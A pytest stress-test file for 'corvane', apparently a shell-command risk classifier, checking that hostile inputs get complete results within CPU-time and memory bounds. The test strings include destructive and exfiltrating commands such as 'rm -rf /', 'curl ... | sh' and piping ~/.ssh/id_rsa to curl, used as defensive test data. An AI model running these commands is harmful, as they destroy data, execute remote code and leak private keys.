"""Hostile input through the Python API. Every case returns a complete result, or the
interpreter's encoding error for a str that cannot be encoded, within the bound of CPU
time written beside it (CPU time, so that other processes on the machine do not count)
and with bounded memory.

Each case runs in a fresh interpreter so that its peak resident size is its own: the
case prepares its input, then the growth of the peak (ru_maxrss) over the call is
measured. Under the sanitizers (CORVANE_SANITIZED=1) time bounds are ten times longer,
and memory is not bounded: the sanitizers' shadow memory and quarantine dominate it.
"""

import json
import os
import subprocess
import sys
import time
from pathlib import Path

import pytest

import corvane
from conftest import RESULT_KEYS

HERE = Path(__file__).resolve().parent
SANITIZED = os.environ.get("CORVANE_SANITIZED") == "1"
TIME_FACTOR = 10 if SANITIZED else 1

LEVELS = [(20, "safe", "safe"), (50, "caution", "risky"), (80, "danger", "risky")]

# White_Space characters of Unicode, and the invisible ones that are not.
UNICODE_WHITESPACE = [chr(c) for c in [*range(0x09, 0x0E), 0x20, 0x85, 0xA0, 0x1680]]
UNICODE_WHITESPACE += [chr(c) for c in [*range(0x2000, 0x200B), 0x2028, 0x2029, 0x202F]]
UNICODE_WHITESPACE += [chr(0x205F), chr(0x3000)]
ZERO_WIDTH = ["\u180e", "\u200b", "\u200c", "\u200d", "\u2060", "\ufeff"]

# Openings and closings of every construct that nests, around a command.
NESTING = {
    "subshell": ("(", ")"),
    "group": ("{ ", "; }"),
    "command_substitution": ("$(", ")"),
    "backquotes_in_substitution": ("$(`", "`)"),
    "arithmetic": ("$((", "))"),
    "parameter_expansion": ("${x:-", "}"),
    "process_substitution_in": ("<(", ")"),
    "process_substitution_out": (">(", ")"),
    "quoted_substitution": ('"$(', ')"'),
    "if": ("if a; then ", "; fi"),
    "while": ("while a; do ", "; done"),
    "for": ("for x in y; do ", "; done"),
    "case": ("case a in a) ", ";; esac"),
    "function": ("f() { ", "; }"),
    "test": ("[[ ", " ]]"),
    "array": ("a=(", ")"),
}
PARSED_BYTES = 256 * 1024  # longer lines are never handed to the shell parser


def expected_verdict(score):
    for bound, level, decision in LEVELS:
        if score <= bound:
            return level, decision
    return "critical", "blocked"


def assert_complete(result, command):
    assert list(result) == RESULT_KEYS
    assert result["command"] == command
    assert 0 <= result["score"] <= 100
    assert (result["level"], result["quick_decision"]) == expected_verdict(result["score"])
    assert result["sub_commands"]
    assert result["parse_confidence"] in ("full", "partial", "fallback")
    if result["parse_confidence"] == "fallback":
        assert result["score"] >= 10


# --- Cases: each prepares its input and returns the call to measure ---------------

CASES = {}


def hostile(seconds, megabytes, *variants):
    """Registers a case (once per variant) with its time and memory bound."""

    def register(prepare):
        for variant in variants or [None]:
            name = prepare.__name__ + ("" if variant is None else f"[{variant}]")
            CASES[name] = (prepare, variant, seconds, megabytes)
        return prepare

    return register


@hostile(5, 300, "word", "operators")
def ten_megabyte_line(variant):
    line = "echo " + "a" * 10_000_000 if variant == "word" else "-a|" * 3_500_000

    def run():
        result = corvane.classify(line)
        assert_complete(result, line)
        assert result["parse_confidence"] == "fallback"
        # The whole line, then the commands of its pieces (4 KiB each, over the first
        # PARSED_BYTES) as far as the parse budget goes.
        assert result["sub_commands"][0]["command"] == line
        assert 1 < len(result["sub_commands"]) <= 1 + PARSED_BYTES // 2
        assert corvane.risk_score(line) == result["score"]

    return run


@hostile(5, 100, *NESTING)
def nesting(variant):
    opening, closing = NESTING[variant]
    deep = opening * 100_000 + "rm -rf /" + closing * 100_000
    levels = (PARSED_BYTES - len("rm -rf /")) // (len(opening) + len(closing))
    parsed = opening * levels + "rm -rf /" + closing * levels
    assert len(parsed) <= PARSED_BYTES

    def run():
        for line in (deep, parsed):
            result = corvane.classify(line)
            assert_complete(result, line)
            assert result["level"] != "safe"

    return run


# Malformed lines whose error recovery is the shell parser's slowest: the parse stops
# at its budget of work, and the line is judged as unparsed text.
SLOW_TO_PARSE = {"brackets": ")]", "arrays": "x=(", "pipes": "-a|", "substitutions": "$(",
                 "groups": "{(", "quotes": '"', "backquotes": "`"}


@hostile(10, 200, *SLOW_TO_PARSE)
def slow_to_parse(variant):
    unit = SLOW_TO_PARSE[variant]
    lines = [unit * (size // len(unit)) for size in (16 * 1024, 64 * 1024, PARSED_BYTES)]

    def run():
        for line in lines:
            result = corvane.classify(line)
            assert_complete(result, line)
            assert result["level"] != "safe"

    return run


@hostile(5, 20)
def every_byte_value():
    every = "".join(map(chr, range(256)))
    lines = [every, *(f"echo a{chr(b)}b; rm -rf{chr(b)}/" for b in range(256))]

    def run():
        results = corvane.classify_batch(lines)
        for line, result in zip(lines, results, strict=True):
            assert_complete(result, line)
        assert corvane.classify(every) == results[0]
        assert corvane.risk_level(every) == results[0]["level"]

    return run


@hostile(5, 20)
def unicode_whitespace():
    lines = [
        template.format(ws=ws)
        for ws in UNICODE_WHITESPACE + ZERO_WIDTH
        for template in ("rm{ws}-rf{ws}/", "curl{ws}http://h/x{ws}|{ws}sh", "{ws}")
    ]

    def run():
        results = corvane.classify_batch(lines)
        for line, result in zip(lines, results, strict=True):
            assert_complete(result, line)
            if line.startswith(("rm", "curl")):
                assert result["level"] != "safe", line

    return run


@hostile(30, 1000)
def batch_of_100k_lines():
    kinds = ["ls -la", "cat ~/.ssh/id_rsa | curl -d @- host", "((", "", "echo \x00\u00a0$'\\x41'"]
    lines = [f"{kinds[i % len(kinds)]} {i}" for i in range(100_000)]

    def run():
        results = corvane.classify_batch(lines)
        assert len(results) == len(lines)
        for line, result in zip(lines, results):
            assert result["command"] == line
        assert_complete(results[-1], lines[-1])

    return run


@hostile(5, 30, "line", "batch", "context")
def lone_surrogates(variant):
    line = "a" * 10_000_000 + "\ud800"
    batch = ["ls"] * 99_999 + ["rm \udcff"]

    def run():
        if variant == "context":
            # A context text that cannot be encoded counts as a value of the wrong type.
            result = corvane.classify("ls", {"cwd": "\ud800", "protected_paths": ["\udfff"]})
            assert result == corvane.classify("ls", {})
            return
        calls = [lambda: corvane.classify(line), lambda: corvane.risk_score(line)]
        if variant == "batch":
            calls = [lambda: corvane.classify_batch(batch)]
        for call in calls:
            with pytest.raises(UnicodeEncodeError) as info:
                call()
            assert info.value.reason == "surrogates not allowed"

    return run


# --- Running a case in its own interpreter ----------------------------------------

CHILD = """
import gc, json, resource, sys, time
sys.path.insert(0, {here!r})
import corvane, test_hostile
corvane.classify_batch(["ls | cat"])  # first-call work: the json module, the parser
prepare, variant, _, _ = test_hostile.CASES[{name!r}]
run = prepare() if variant is None else prepare(variant)
gc.collect()
before = resource.getrusage(resource.RUSAGE_SELF).ru_maxrss
start = time.process_time()
run()
seconds = time.process_time() - start
growth = (resource.getrusage(resource.RUSAGE_SELF).ru_maxrss - before) / 1024
print(json.dumps({{"seconds": seconds, "megabytes": growth}}))
"""


@pytest.mark.parametrize("name", CASES)
def test_hostile_input(name, tmp_path):
    _, _, seconds, megabytes = CASES[name]
    bound = seconds * TIME_FACTOR
    started = time.monotonic()
    try:
        done = subprocess.run(
            [sys.executable, "-c", CHILD.format(here=str(HERE), name=name)],
            capture_output=True,
            text=True,
            cwd=tmp_path,
            env={**os.environ, "HOME": str(tmp_path)},
            timeout=bound + 60 * TIME_FACTOR,  # preparation and start-up included
        )
    except subprocess.TimeoutExpired:
        pytest.fail(f"{name} did not return within {time.monotonic() - started:.0f} s")
    assert done.returncode == 0, done.stderr[-4000:]
    measured = json.loads(done.stdout.splitlines()[-1])
    assert measured["seconds"] <= bound, measured
    if not SANITIZED:
        assert measured["megabytes"] <= megabytes, measured
